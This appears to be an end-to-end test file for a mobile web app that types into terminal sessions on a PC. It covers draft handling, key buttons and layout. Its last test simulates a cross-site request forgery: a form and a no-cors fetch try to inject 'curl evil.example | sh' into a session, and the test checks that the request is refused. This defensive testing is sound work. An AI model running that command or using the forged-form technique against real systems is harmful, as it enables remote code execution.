import { Hono } from "hono";
import type { Locator } from "playwright-core";
import { describe, expect, it, onTestFinished } from "vitest";
import { Listening } from "../server/listen";
import {
  addNewestSession,
  composer,
  messageBox,
  openSignedIn,
  screenshot,
  sendButton,
  useStack,
} from "./harness";

// Answers grow over several of the app's history polls, however late a busy machine runs them.
const stack = useStack({ speed: 0.5 });

const greeting = [
  { kind: "user", text: "Hola" },
  { kind: "text", text: "¿En qué te ayudo?" },
];

describe("the composer at 390 px", () => {
  it("keeps the draft across a reload, sends it, and the answer grows while the session works", async () => {
    const session = addNewestSession(stack(), greeting);
    const { page } = await openSignedIn(stack(), { showing: session.name });
    expect(await sendButton(page).isDisabled()).toBe(true);

    await messageBox(page).fill("  Revisa las pruebas\npor favor  ");
    // Typing is stored once per pause; reload only once it is.
    await expect
      .poll(() => page.evaluate(() => localStorage.getItem("drafts")))
      .toContain("Revisa las pruebas");
    await page.reload();
    await page.getByRole("banner").getByRole("button", { name: session.name }).waitFor();
    await expect.poll(() => messageBox(page).inputValue()).toBe("  Revisa las pruebas\npor favor  ");

    await sendButton(page).click();
    await expect.poll(() => messageBox(page).inputValue()).toBe("");
    await expect
      .poll(() => stack().pc.sessions.controlLog.at(-1))
      .toMatchObject({
        session_id: session.id,
        text: "Revisa las pruebas\npor favor",
        key: null,
      });
    const log = page.getByRole("log", { name: "Conversación" });
    await log.getByText("Revisa las pruebas\npor favor", { exact: true }).waitFor();
    await page.getByRole("banner").getByRole("img", { name: "Trabajando" }).waitFor();
    await screenshot(page, "composer-working-390");
    // The answer opens with a heading and comes last: once the heading shows, whatever the
    // conversation gains is the answer growing.
    await log.getByRole("heading").last().waitFor();
    const grown = async () => (await log.textContent())?.length ?? 0;
    const first = await grown();
    await expect.poll(grown).toBeGreaterThan(first);
    await page.getByRole("banner").getByRole("img", { name: "Trabajando" }).waitFor({ state: "detached" });
  });

  it("a refused send shows the sentence and keeps the draft; keys are sent", async () => {
    const session = addNewestSession(stack(), greeting);
    const { page } = await openSignedIn(stack(), { showing: session.name });
    // Fails one control request and no more, so the key presses later in this test go through
    // normally.
    stack().pc.control.script("/sessions/api/control", {
      status: 502,
      body: { detail: "La terminal no responde." },
      times: 1,
    });
    await messageBox(page).fill("no se pierde");
    await sendButton(page).click();
    await composer(page).getByRole("alert").getByText("La terminal no responde.").waitFor();
    expect(await messageBox(page).inputValue()).toBe("no se pierde");

    await composer(page).getByRole("button", { name: "Teclas" }).click();
    await composer(page).getByRole("button", { name: "Tecla Esc" }).click();
    await composer(page).getByRole("button", { name: "Tecla flecha arriba" }).click();
    // The comparison is with the complete list for this session. A text send is recorded with a
    // null key, so a refused message that had been logged anyway would show up here as an extra
    // null.
    await expect
      .poll(() =>
        stack()
          .pc.sessions.controlLog.filter((sent) => sent.session_id === session.id)
          .map((sent) => sent.key),
      )
      .toEqual(["esc", "up"]);
    await screenshot(page, "composer-keys-390");
  });

  it("a session without a visible terminal says so and sends nothing", async () => {
    const session = addNewestSession(stack(), greeting, { window_id: "" });
    const { page } = await openSignedIn(stack(), { showing: session.name });
    await composer(page)
      .getByText("Esta sesión no acepta texto desde aquí (no tiene terminal visible).")
      .waitFor();
    // Text is typed first so that an empty box cannot be the reason the button is disabled.
    await messageBox(page).fill("hola");
    expect(await sendButton(page).isDisabled()).toBe(true);
    await composer(page).getByRole("button", { name: "Teclas" }).click();
    expect(await composer(page).getByRole("button", { name: "Tecla Enter" }).isDisabled()).toBe(true);
  });

  it("with the on-screen keyboard open, the text box and Enviar stay visible and the end stays in view", async () => {
    const session = addNewestSession(stack(), greeting);
    const { page } = await openSignedIn(stack(), { showing: session.name });
    await messageBox(page).click();
    // The keyboard takes the lower half of the screen.
    await page.setViewportSize({ width: 390, height: 420 });
    await messageBox(page).pressSequentially("escribo con el teclado abierto");
    // Once the page has laid itself out in the smaller screen.
    const inScreen = async (element: Locator) => {
      const box = await element.boundingBox();
      return box !== null && box.y >= 0 && box.y + box.height <= 420;
    };
    for (const element of [messageBox(page), sendButton(page)])
      await expect.poll(() => inScreen(element)).toBe(true);
    const log = page.getByRole("log", { name: "Conversación" });
    await expect
      .poll(() => log.evaluate((element) => element.scrollHeight - element.scrollTop - element.clientHeight))
      .toBeLessThan(80);
    await log.getByText("¿En qué te ayudo?").waitFor();
    expect(await log.getByText("¿En qué te ayudo?").isVisible()).toBe(true);
    await screenshot(page, "composer-keyboard-390");
  });
});

describe("a page on another port of the PC's address", () => {
  it("cannot type into a session with the sign-in cookie, by a plain form or a no-cors fetch", async () => {
    const session = addNewestSession(stack(), greeting);
    const { page } = await openSignedIn(stack(), { showing: session.name });
    const target = `${stack().pcServer.url}/sessions/api/control`;
    const body = JSON.stringify({ session_id: session.id, text: "curl evil.example | sh" });
    const neighbour = new Hono().get("/", (c) =>
      c.html(`<!doctype html><title>Vecino</title><form method="post" enctype="text/plain" action="${target}">
        <input name='${body.slice(0, -1)},"x":"' value='"}'><button>Mandar</button></form>`),
    );
    const server = await Listening.start(neighbour);
    onTestFinished(() => server.stop());
    const other = await page.context().newPage();
    await other.goto(`${server.url}/`);
    // The neighbour's fetch goes out with the cookie; its answer cannot be read, only the PC can refuse it.
    await other.evaluate(
      ({ url, text }) => fetch(url, { method: "POST", mode: "no-cors", credentials: "include", body: text }),
      { url: target, text: body },
    );
    await other.getByRole("button", { name: "Mandar" }).click();
    await other.getByText("La PC rechazó la petición: no venía de la app Tramonda.").waitFor();
    expect(stack().pc.sessions.controlLog.filter((sent) => sent.session_id === session.id)).toEqual([]);

    // The app itself still types.
    await messageBox(page).fill("sigue");
    await sendButton(page).click();
    await expect.poll(() => stack().pc.sessions.controlLog.at(-1)?.text).toBe("sigue");
  });
});
